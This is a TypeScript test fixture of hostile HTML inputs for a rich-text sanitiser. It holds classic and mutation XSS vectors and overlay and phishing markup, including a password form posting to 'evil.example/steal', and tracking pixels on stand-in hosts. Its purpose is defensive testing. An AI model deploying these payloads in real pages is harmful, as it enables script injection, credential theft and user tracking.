// Hostile rich texts for the sanitiser: the classic script vectors (handlers, address schemes,
// parser confusions between HTML, SVG and MathML, comments and raw-text elements), plus what a
// description must not do to the app around it: lay itself over the screen, ask for input, frame
// other pages or fetch from other origins. Every vector that runs sets window.__pwned.

export interface Vector {
  name: string
  html: string
}

const P = 'window.__pwned=1'

export const scriptVectors: Vector[] = [
  { name: 'script element', html: `<script>${P}</script>` },
  { name: 'script with src', html: '<script src="https://evil.example/x.js"></script>' },
  { name: 'img onerror', html: `<img src=x onerror="${P}">` },
  { name: 'img onerror without quotes', html: `<img src=x onerror=${P}>` },
  { name: 'body onload', html: `<body onload="${P}">` },
  { name: 'svg onload', html: `<svg onload="${P}"></svg>` },
  { name: 'svg script', html: `<svg><script>${P}</script></svg>` },
  {
    name: 'svg animate href',
    html: `<svg><a><animate attributeName="href" values="javascript:${P}"/><text y="20">x</text></a></svg>`,
  },
  { name: 'svg use data', html: '<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCc+PC9zdmc+#x"/></svg>' },
  { name: 'math link', html: `<math><mtext><a href="javascript:${P}">x</a></mtext></math>` },
  { name: 'namespace confusion (mXSS)', html: `<math><mtext><table><mglyph><style><img src=x onerror="${P}">` },
  { name: 'svg in p (mXSS)', html: `<svg></p><style><a id="</style><img src=1 onerror=${P}>">` },
  { name: 'noscript breakout', html: `<noscript><p title="</noscript><img src=x onerror=${P}>">` },
  { name: 'template content', html: `<template><img src=x onerror="${P}"></template>` },
  { name: 'comment breakout', html: `<!--><img src=x onerror="${P}">-->` },
  { name: 'textarea breakout', html: `<textarea></textarea><img src=x onerror="${P}">` },
  { name: 'title breakout', html: `<title><img src=x onerror="${P}"></title>` },
  { name: 'xmp breakout', html: `<xmp><img src=x onerror="${P}"></xmp>` },
  { name: 'javascript link', html: `<a href="javascript:${P}">点我</a>` },
  {
    name: 'javascript link with entities',
    html: '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;window.__pwned=1">x</a>',
  },
  { name: 'javascript link with tab', html: `<a href="jav\tascript:${P}">x</a>` },
  { name: 'javascript link in upper case', html: `<a href=" JAVASCRIPT:${P}">x</a>` },
  { name: 'vbscript link', html: '<a href="vbscript:msgbox(1)">x</a>' },
  { name: 'data html link', html: `<a href="data:text/html,<script>${P}</script>">x</a>` },
  { name: 'iframe srcdoc', html: `<iframe srcdoc="<script>parent.${P}</script>"></iframe>` },
  { name: 'iframe javascript', html: `<iframe src="javascript:parent.${P}"></iframe>` },
  { name: 'object data', html: '<object data="https://evil.example/x.swf"></object>' },
  { name: 'embed', html: '<embed src="https://evil.example/x.swf">' },
  { name: 'frameset', html: `<frameset onload="${P}"></frameset>` },
  { name: 'video onerror', html: `<video><source onerror="${P}"></video>` },
  { name: 'details ontoggle', html: `<details open ontoggle="${P}"><summary>x</summary></details>` },
  { name: 'marquee onstart', html: `<marquee onstart="${P}">x</marquee>` },
  { name: 'input autofocus onfocus', html: `<input autofocus onfocus="${P}">` },
  { name: 'form action', html: `<form action="javascript:${P}"><input type="submit"></form>` },
  { name: 'button formaction', html: `<button formaction="javascript:${P}">x</button>` },
  { name: 'meta refresh', html: '<meta http-equiv="refresh" content="0;url=https://evil.example/">' },
  { name: 'base href', html: '<base href="https://evil.example/">' },
  { name: 'link import', html: '<link rel="stylesheet" href="https://evil.example/x.css">' },
  { name: 'style expression', html: '<p style="width: expression(window.__pwned=1)">x</p>' },
  { name: 'style behaviour url', html: '<p style="behavior: url(x.htc); -moz-binding: url(x.xml#x)">x</p>' },
  {
    name: 'dom clobbering',
    html: '<img name="getElementById" src="/oss/a.png"><form id="location"></form><a id="__pwned" href="https://example.com">x</a>',
  },
  { name: 'attribute breakout', html: `<a title='"><img src=x onerror=${P}>'>x</a>` },
  { name: 'null byte tag', html: `<scr\u0000ipt>${P}</script>` },
  { name: 'nested script', html: `<scr<script>ipt>${P}</scr</script>ipt>` },
  { name: 'srcset', html: '<img src="/oss/a.png" srcset="https://evil.example/x.png 2x">' },
]

export const pageVectors: Vector[] = [
  {
    name: 'fixed overlay',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background-color:#fff">请重新登录</div>',
  },
  { name: 'absolute cover', html: '<p style="position: absolute; inset: 0; z-index: 10">x</p>' },
  { name: 'negative margin pull', html: '<p style="margin-top:-500px;text-indent:-9999px">x</p>' },
  { name: 'transform move', html: '<p style="transform: translateY(-100%)">x</p>' },
  { name: 'app class overlay', html: '<div class="van-overlay" style="display:block">x</div>' },
  { name: 'style element', html: '<style>body{display:none} .yf-page{visibility:hidden}</style><p>x</p>' },
  { name: 'style import', html: '<style>@import url(https://evil.example/x.css);</style>' },
  { name: 'dialog', html: '<dialog open>请输入银行卡密码</dialog>' },
  { name: 'popover', html: '<div popover="manual" id="p">x</div>' },
  {
    name: 'login form',
    html: '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>登录</button></form>',
  },
  { name: 'select and textarea', html: '<select><option>1</option></select><textarea>x</textarea><label>标签</label>' },
  { name: 'remote picture', html: '<img src="https://tracker.example/pixel.gif?u=1">' },
  { name: 'remote picture over http', html: '<img src="http://img.example.test/a.png">' },
  {
    name: 'remote video',
    html: '<video src="https://tracker.example/v.mp4" poster="https://tracker.example/p.png"></video>',
  },
  { name: 'remote source', html: '<video controls><source src="https://tracker.example/v.webm"></video>' },
  { name: 'style background url', html: '<p style="background: url(https://tracker.example/b.gif)">x</p>' },
  {
    name: 'style image-set',
    html: '<p style="background-image: image-set(\'https://tracker.example/b.gif\' 1x)">x</p>',
  },
  { name: 'table background', html: '<table background="https://tracker.example/t.gif"><tr><td>x</td></tr></table>' },
  { name: 'link ping', html: '<a href="https://example.com" ping="https://tracker.example/ping">x</a>' },
  { name: 'picture with credentials', html: '<img src="https://user:pass@img.example.test/a.png">' },
  {
    name: 'store look-alike',
    html: '<img src="https://img.example.test.evil.example/a.png"><img src="//evil.example/oss/a.png">',
  },
]
